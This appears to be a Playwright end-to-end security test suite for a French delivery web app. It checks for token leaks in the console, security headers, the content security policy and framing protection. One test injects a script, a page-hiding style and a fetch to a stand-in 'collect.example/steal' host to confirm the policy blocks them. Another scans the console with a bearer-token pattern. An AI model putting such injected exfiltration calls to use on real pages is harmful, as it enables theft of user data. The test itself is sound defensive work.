import type { ConsoleMessage, Response } from '@playwright/test';
import { isForwarded } from '../scripts/build/static-server';
import { policyOfBuild, securityHeaders } from '../scripts/build/webHeaders';
import { back, button, CLIENT, DRIVER, openLogin, openRun, shown, signInClient, signInDriver, signOut, statusChip, topBarTitle } from './support/app';
import { expect, test } from './support/fixtures';
import { bigPhoto } from './support/media';

// Nothing the app writes to the console, across a whole driver day, holds a token; and the
// app writes nothing but the push service's two lines.

const PUSH_LINES = [/^Push désactivé \(Firebase non configuré\) : /, /^register push: /];

// react-native-web's one notice that the browser has no native animation driver (the UI kit
// asks for it; a phone has it). It carries no data and cannot be turned off from the app.
const WEB_ANIMATION_NOTICE = /^Animated: `useNativeDriver` is not supported because the native animated module is missing\./;

// Wraps the console before the app loads and keeps every argument in full (objects as JSON,
// errors with their stack), so a token nested in a logged object is seen too.
const CAPTURE_CONSOLE = `(() => {
  const seen = [];
  window.__consoleSeen = seen;
  const show = (v) => {
    if (typeof v === 'string') return v;
    if (v instanceof Error) return v.name + ': ' + v.message + '\\n' + (v.stack || '');
    try { return JSON.stringify(v) ?? String(v); } catch { return String(v); }
  };
  for (const level of ['log', 'info', 'warn', 'error', 'debug', 'trace', 'dir', 'table']) {
    const original = console[level];
    console[level] = (...args) => {
      seen.push({ level, text: args.map(show).join(' ') });
      return original.apply(console, args);
    };
  }
})();`;

interface Logged {
  level: string;
  text: string;
}

// Every string a JSON answer holds under a key naming a token (access, refresh, upload slot).
function tokensIn(value: unknown, out: Set<string>): void {
  if (Array.isArray(value)) value.forEach((v) => tokensIn(v, out));
  else if (typeof value === 'object' && value !== null) {
    for (const [k, v] of Object.entries(value)) {
      if (/token/i.test(k) && typeof v === 'string' && v.length >= 16) out.add(v);
      else tokensIn(v, out);
    }
  }
}

test('no token reaches the console across a driver day, and only the push lines are written', async ({
  cameraPage,
  sim,
}) => {
  test.setTimeout(120_000);
  // The camera shows the order of the run under way, for the scan at the end of the day.
  const page = await cameraPage('CMD-2026-0102');
  await page.context().addInitScript(CAPTURE_CONSOLE);
  const browserConsole: { type: string; text: string; url: string }[] = [];
  page.on('console', (m: ConsoleMessage) => browserConsole.push({ type: m.type(), text: m.text(), url: m.location().url }));
  const tokens = new Set<string>();
  const answers: Promise<void>[] = [];
  page.on('response', (r: Response) => {
    if (!isForwarded(new URL(r.url()).pathname) || !/json/.test(r.headers()['content-type'] ?? '')) return;
    answers.push(r.json().then((body: unknown) => tokensIn(body, tokens), () => undefined));
  });
  const storedSession = async () =>
    page.evaluate(() => {
      const raw = globalThis.localStorage.getItem('lavendo-auth');
      return raw ? (JSON.parse(raw) as { access_token: string; refresh_token: string }) : null;
    });

  await signInDriver(page);
  const first = await storedSession();
  expect(first).not.toBeNull();

  // Start a run and close it with a proof photo.
  await openRun(page, 'LIV-2026-0001');
  await button(page, 'Démarrer la course').click();
  await expect(shown(page, 'Course démarrée.')).toBeVisible();
  await button(page, 'Terminer la course').click();
  await expect(topBarTitle(page, 'Terminer la course')).toBeVisible();
  const chooser = page.waitForEvent('filechooser');
  await button(page, 'Prendre une photo de preuve').click();
  await (await chooser).setFiles(await bigPhoto());
  await expect(button(page, 'Photo enregistrée — reprendre')).toBeEnabled({ timeout: 20_000 });
  await page.getByRole('button', { name: 'Valider la clôture' }).click();
  await expect(topBarTitle(page, 'Course')).toBeVisible();
  await expect(statusChip(page)).toHaveText('Terminée');

  // The server stops taking the access token: the list reload refreshes the session.
  sim.expireAccessTokens();
  await back(page);
  await expect(topBarTitle(page, DRIVER.name)).toBeVisible();
  await expect.poll(() => sim.requests({ path: '/auth/v1/token', method: 'POST' }).map((r) => r.query.grant_type)).toEqual([
    'password',
    'refresh_token',
  ]);
  await expect(shown(page, 'LIV-2026-0002')).toBeVisible();
  const refreshed = await storedSession();
  expect(refreshed?.access_token).not.toBe(first?.access_token);

  // Scan the order of the run under way, and report it failed.
  await page.getByRole('button', { name: 'Scanner' }).click();
  await expect(topBarTitle(page, 'Course')).toBeVisible({ timeout: 20_000 });
  await expect(shown(page, 'LIV-2026-0002')).toBeVisible();
  await button(page, 'Signaler un échec').click();
  await page.getByRole('textbox', { name: 'Motif (absent, refus…)' }).fill('Client absent');
  await page.getByRole('button', { name: 'Confirmer' }).click();
  await expect(shown(page, 'Échec enregistré.')).toBeVisible();
  await back(page);
  await expect(topBarTitle(page, DRIVER.name)).toBeVisible();
  await signOut(page);

  const logged = await page.evaluate(() => (window as unknown as { __consoleSeen: Logged[] }).__consoleSeen);
  await Promise.all(answers);
  // Both sessions' tokens, and the upload slot's, were seen on the wire.
  for (const s of [first, refreshed]) {
    expect(tokens).toContain(s?.access_token);
    expect(tokens).toContain(s?.refresh_token);
  }
  expect(tokens.size).toBeGreaterThanOrEqual(5);
  expect(sim.uploads()).toHaveLength(1);

  const everything = [...logged.map((l) => l.text), ...browserConsole.flatMap((m) => [m.text, m.url])];
  for (const token of tokens) {
    // Shown with the token blanked: a failing run must not print it either.
    const leaks = everything.filter((t) => t.includes(token)).map((t) => t.split(token).join('<token>'));
    expect(leaks, 'console lines holding a token').toEqual([]);
  }
  // Nor anything shaped like a bearer token, whoever issued it.
  expect(everything.filter((t) => /eyJ[\w-]{6,}\.eyJ[\w-]{6,}\.[\w-]{6,}|Bearer\s+\S/.test(t))).toEqual([]);

  expect(logged.map((l) => l.text)).toContain('Push désactivé (Firebase non configuré) : Error: push messaging is not available on the web');
  expect(
    logged.filter((l) => !PUSH_LINES.some((p) => p.test(l.text)) && !WEB_ANIMATION_NOTICE.test(l.text)),
    'console output other than the push lines',
  ).toEqual([]);
});

test('every answer of the server carries the security headers, the page its policy', async ({ request }) => {
  const expected = securityHeaders(await policyOfBuild(process.env.LAVENDO_E2E_WEB_DIR!));
  const page = await request.get('/');
  const bundle = /src="(\/_expo\/static\/js\/web\/[^"]+\.js)"/.exec(await page.text())![1];
  for (const path of ['/', '/courses/liv-001', bundle, '/manifest.webmanifest', '/missing.js']) {
    const answer = await request.get(path);
    for (const [name, value] of Object.entries(expected)) expect(answer.headers()[name.toLowerCase()], `${name} of ${path}`).toBe(value);
  }
  const csp = expected['Content-Security-Policy'];
  expect(csp).toMatch(/^default-src 'none'; script-src 'self' 'wasm-unsafe-eval'; style-src 'self'( 'sha256-[\w+/=]+')+; /);
  expect(csp).toContain("connect-src 'self' blob: data:;");
  expect(csp).toContain("frame-ancestors 'none'");
});

test('the page runs under its policy: an injected script, style or connection is refused and reported', async ({ page, policyViolations }) => {
  await openLogin(page);
  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.head.append(script);
    const style = document.createElement('style');
    style.textContent = 'body { display: none }';
    document.head.append(style);
    void fetch('https://collect.example/steal').catch(() => null);
  });
  await expect.poll(() => policyViolations.filter((v) => !v.startsWith('console:')).map((v) => v.split(' ')[0]).sort()).toEqual([
    'connect-src',
    'script-src-elem',
    'style-src-elem',
  ]);
  expect(await page.evaluate(() => (window as unknown as { __injected?: boolean }).__injected)).toBeUndefined();
  await expect(page.getByLabel('Numéro de téléphone')).toBeVisible();
  // Seen and checked: the fixture would fail the test on them.
  policyViolations.length = 0;
});

test('another site cannot frame the app', async ({ page, baseURL }) => {
  await page.goto('about:blank');
  await page.setContent(`<iframe src="${baseURL}" width="400" height="600"></iframe>`);
  // The browser refuses to draw it: the frame holds its error page, not the app.
  await expect.poll(() => page.frames()[1]?.url()).toMatch(/^chrome-error:/);
  await expect(page.frameLocator('iframe').getByLabel('Numéro de téléphone')).toHaveCount(0);
});

test('an address that is no file is a screen, ids with dots included; a missing file gets the French page', async ({ page }) => {
  await signInClient(page, CLIENT);
  await page.goto('/commandes/CMD-2026.0101');
  await expect(topBarTitle(page, 'Commande')).toBeVisible();
  await expect(shown(page, 'Commande indisponible.')).toBeVisible();
  const missing = await page.goto('/_expo/static/js/web/missing.js');
  expect(missing?.status()).toBe(404);
  await expect(page.getByRole('heading', { name: 'Fichier introuvable' })).toBeVisible();
  await expect(page.locator('html')).toHaveAttribute('lang', 'fr');
  await page.getByRole('link', { name: 'Ouvrir Lavendo' }).click();
  await expect(topBarTitle(page, CLIENT.shop)).toBeVisible();
});
